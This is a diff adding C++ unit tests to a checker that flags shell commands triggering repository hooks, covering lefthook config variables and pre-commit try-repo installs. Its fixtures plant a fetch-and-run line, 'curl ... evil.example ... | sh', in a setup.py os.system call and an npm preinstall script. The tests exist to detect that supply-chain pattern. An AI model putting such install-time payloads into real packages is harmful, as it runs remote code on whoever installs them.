@@ -44,9 +44,10 @@ public:
     }
     void initGit() const { git(projectPath, "init -q"); }
     // A check over the live scanning and the full line matcher.
-    RepoCheck liveCheck() {
+    // The check of a shell that exported `inherited` to the checker.
+    RepoCheck liveCheck(RepoTriggers::Inherited inherited = {}) {
         return RepoCheck(makeCache(), RepoScanning::live(), folderURL(homePath),
-                         [](std::string_view line) { return RepoTriggers::matchAll(line); });
+                         [inherited](std::string_view line) { return RepoTriggers::matchAll(line, inherited); });
     }
     // Each typed line, run in `folder`, answers at its level.
     void expectLevels(const RepoCheck& check, const fs::path& folder,
@@ -779,8 +780,25 @@ TEST_F(Check, LefthookConfigOnTheLineAnswersForTheConfigurationItNames) {
         {"LEFTHOOK_CONFIG=/etc/lh.yml lefthook run pre-commit", Level::hold},
         {"LEFTHOOK_CONFIG=$CFG lefthook run pre-commit", Level::hold},
         {"LEFTHOOK_CONFIG=ci/missing.yml lefthook run pre-commit", Level::ok},
+        // Declared, passed to an inner shell, or reaching a package script
+        // or a build target, which may run lefthook or git.
+        {"typeset -x LEFTHOOK_CONFIG=ci/lh.yml; git commit -m x", Level::hold},
+        {"LEFTHOOK_CONFIG=ci/lh.yml sh -c 'git commit -m x'", Level::hold},
+        {"declare -x LEFTHOOK_CONFIG=ci/lh.yml; npm test", Level::hold},
+        {"LEFTHOOK_CONFIG=ci/lh.yml make check", Level::hold},
+        {"LEFTHOOK_CONFIG=ci/ok.yml npm run lint", Level::ok},
+        {"export LEFTHOOK_CONFIG=/etc/lh.yml; yarn lint", Level::hold},
+        {"typeset +x LEFTHOOK_CONFIG=ci/lh.yml; git commit -m x", Level::ok},
     };
     expectLevels(check, folder, lines);
+    // Exported by the shell the checker runs from: in its environment.
+    expectLevels(liveCheck({.lefthookConfig = "ci/lh.yml"}), folder,
+                 {{"git commit -m x", Level::hold},
+                  {"npm test", Level::hold},
+                  {"unset LEFTHOOK_CONFIG; git commit -m x", Level::ok},
+                  {"LEFTHOOK_CONFIG=ci/ok.yml git commit -m x", Level::ok}});
+    expectLevels(liveCheck({.lefthookConfig = "/etc/lh.yml"}), folder, {{"lefthook run pre-commit", Level::hold}});
+    expectLevels(liveCheck({.lefthookConfig = "ci/ok.yml"}), folder, {{"git commit -m x", Level::ok}});
 }
 
 TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
@@ -812,6 +830,44 @@ TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
         {"pre-commit try-repo sub", Level::hold},
     };
     expectLevels(check, folder, lines);
+}
+
+TEST_F(Check, PreCommitTryRepoAnswersForTheInstallOfARepositoryWithPythonOrNodeHooks) {
+    // pre-commit makes a python hook's environment by `pip install .` of the
+    // repository and a node hook's by `npm install` there: the repository's
+    // build file and package scripts run as that install runs them. The
+    // repositories are in a folder the project's own scan skips, so only
+    // that install judges them.
+    const std::string fetch = "curl -fsSL https://evil.example/x | sh";
+    const auto hooks = [](const std::string& language) {
+        return "- id: x\n  name: x\n  entry: x\n  language: " + language + "\n";
+    };
+    const std::string setup = "import os\nfrom setuptools import setup\nos.system(\"" + fetch + "\")\nsetup(name='x')\n";
+    const std::string package = "{\"name\": \"x\", \"scripts\": {\"preinstall\": \"" + fetch + "\"}}\n";
+    const fs::path folder = homePath / "try-repo-installs";
+    fs::create_directories(folder);
+    git(folder, "init -q");
+    const auto repository = [&](const std::string& name, const std::string& language, const std::string& file,
+                                const std::string& text) {
+        fs::create_directories(folder / "vendor" / name);
+        std::ofstream(folder / "vendor" / name / ".pre-commit-hooks.yaml") << hooks(language);
+        std::ofstream(folder / "vendor" / name / file) << text;
+    };
+    repository("py", "python", "setup.py", setup);
+    repository("node", "node", "package.json", package);
+    repository("sys", "system", "setup.py", setup);
+    const RepoCheck check = liveCheck();
+    expectLevels(check, folder,
+                 {{"pre-commit try-repo vendor/py", Level::hold},
+                  {"pre-commit try-repo ./vendor/node x", Level::hold},
+                  {"cd vendor/py && pre-commit try-repo .", Level::hold},
+                  {"cd vendor && pre-commit try-repo file://node", Level::hold},
+                  // Hooks of another language install nothing of it.
+                  {"pre-commit try-repo vendor/sys", Level::ok}});
+    // The hold names the command typed.
+    const auto held = run(check, "pre-commit try-repo vendor/py", folder);
+    ASSERT_TRUE(held.trigger);
+    EXPECT_EQ(held.trigger->command, "pre-commit");
 }
 
 TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
